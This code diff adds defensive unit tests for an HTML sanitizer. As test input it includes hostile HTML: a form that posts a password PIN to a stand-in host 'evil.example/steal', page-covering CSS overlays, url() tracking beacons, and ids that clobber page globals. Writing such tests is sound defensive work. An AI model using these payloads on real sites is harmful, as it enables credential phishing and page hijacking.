@@ -34,6 +34,56 @@ describe("sanitizeHtml", () => {
   );
 });
 
+describe("sanitizeHtml against pages that reach beyond the reader", () => {
+  const parse = (html: string) => {
+    const out = document.createElement("div");
+    out.innerHTML = sanitizeHtml(html);
+    return out;
+  };
+
+  it("drops a form and its controls, whose submit would take the whole app to another site", () => {
+    const out = parse(
+      '<form action="https://evil.example/steal" method="post"><label>PIN <input name="pin" type="password"></label>' +
+        '<select><option>1</option></select><textarea>x</textarea><button formaction="https://evil.example">ส่ง</button></form>' +
+        '<input form="f" type="submit"><p>เงื่อนไข</p>',
+    );
+    expect(out.querySelector("form, input, button, select, option, textarea")).toBeNull();
+    expect(out.innerHTML).not.toContain("evil.example");
+    expect(out.querySelector("p")).toHaveTextContent("เงื่อนไข");
+  });
+
+  it.each([
+    ['<div style="position:fixed;inset:0;z-index:9999;color:red">ฟรี</div>', ["color", "red"]],
+    ['<div style="POSITION: FIXED; top: 0">x</div>', undefined],
+    ['<div style="position:absolute;left:-9999px;font-weight:700">x</div>', ["font-weight", "700"]],
+    ['<p style="background-image:url(https://evil.example/t.png);color:blue">x</p>', ["color", "blue"]],
+    ["<p style=\"background: URL( 'https://evil.example' ) red\">x</p>", ["background-color", "red"]],
+    ['<p style="color:green;margin:4px">x</p>', ["margin", "4px"]],
+  ])("keeps only the inert declarations of %s", (html, kept) => {
+    const element = parse(html).firstElementChild as HTMLElement;
+    for (const gone of ["position", "top", "left", "inset", "z-index", "background-image"]) {
+      expect(element.style.getPropertyValue(gone)).toBe("");
+    }
+    expect(element.getAttribute("style") ?? "").not.toMatch(/url\s*\(|fixed|absolute/i);
+    if (kept) expect(element.style.getPropertyValue(kept[0] as string)).toBe(kept[1]);
+    else expect(element.hasAttribute("style")).toBe(false);
+  });
+
+  it("renames every id and name, so none stands in for a global of the page", () => {
+    const out = parse('<img id="alert" src="x.png"><a name="location" href="#x">x</a><p id="cookie">c</p>');
+    document.body.append(out);
+    try {
+      expect(document.getElementById("alert")).toBeNull();
+      expect(document.getElementById("cookie")).toBeNull();
+      expect(out.querySelector('[name="location"]')).toBeNull();
+      expect(typeof window.alert).toBe("function");
+      expect(out.querySelector("img")?.id).toMatch(/^user-content-/);
+    } finally {
+      out.remove();
+    }
+  });
+});
+
 describe("isFetchableUrl", () => {
   it.each([
     ["https://cms.example.com/terms.html", true],
